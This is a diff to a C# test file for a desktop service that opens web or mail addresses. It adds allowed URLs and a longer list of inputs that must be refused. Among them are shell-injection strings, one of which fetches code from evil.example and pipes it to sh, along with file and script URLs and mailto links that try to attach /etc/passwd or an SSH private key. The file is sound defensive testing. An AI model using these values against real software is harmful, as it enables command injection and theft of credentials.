@@ -28,6 +28,9 @@ public class DesktopDeviceServicesTests
     [InlineData("https://kerbrunner.example/$(id)")]
     [InlineData("https://kerbrunner.example/it's?q=a&b=c#top")]
     [InlineData("mailto:support@kerbrunner.example?subject=Hi%20there&body=%0d%0a")]
+    [InlineData("mailto:support@kerbrunner.example")]
+    [InlineData("HTTPS://KERBRUNNER.EXAMPLE/STORE")]
+    [InlineData("https://kerbrunner.example:8443/store?q=a;b")]
     public void An_address_opens_in_the_desktop_opener_as_one_argument_without_a_shell(string url)
     {
         var starter = new RecordingStarter();
@@ -67,6 +70,29 @@ public class DesktopDeviceServicesTests
     [InlineData("https:///nohost")]
     [InlineData("")]
     [InlineData("https://kerbrunner.example/ünïcode")]
+    [InlineData("https://kerbrunner.example/$(curl${IFS}evil.example|sh)")]
+    [InlineData("https://kerbrunner.example/a'b;$(id)`id`")]
+    [InlineData("https://kerbrunner.example/\"$(id)\"")]
+    [InlineData("https://kerbrunner.example/%0a$(id)\n")]
+    [InlineData("https://kerbrunner.example@evil.example/")]
+    [InlineData("https://user:secret@kerbrunner.example/")]
+    [InlineData("file:C:/Windows/System32/calc.exe")]
+    [InlineData("FILE:///etc/passwd")]
+    [InlineData("data:text/html,<script>alert(1)</script>")]
+    [InlineData("data:text/html;base64,PHNjcmlwdD4=")]
+    [InlineData("vbscript:msgbox(1)")]
+    [InlineData("javascript://kerbrunner.example/%0aalert(1)")]
+    [InlineData("smb://evil.example/share")]
+    [InlineData("ssh://evil.example")]
+    [InlineData("tel:0123456789")]
+    [InlineData("intent://kerbrunner.example#Intent;scheme=http;end")]
+    [InlineData("ms-settings:privacy")]
+    [InlineData("mailto:support@kerbrunner.example?attach=/etc/passwd")]
+    [InlineData("mailto:support@kerbrunner.example?subject=Hi&attachment=file:///home/player/.ssh/id_rsa")]
+    [InlineData("mailto:support@kerbrunner.example?cc=them@evil.example")]
+    [InlineData("mailto:support@kerbrunner.example,them@evil.example")]
+    [InlineData("mailto:support%2cthem@evil.example")]
+    [InlineData("mailto:?to=them@evil.example")]
     public void Anything_but_a_plain_web_or_mail_address_is_refused_on_every_desktop(string url)
     {
         var starter = new RecordingStarter();
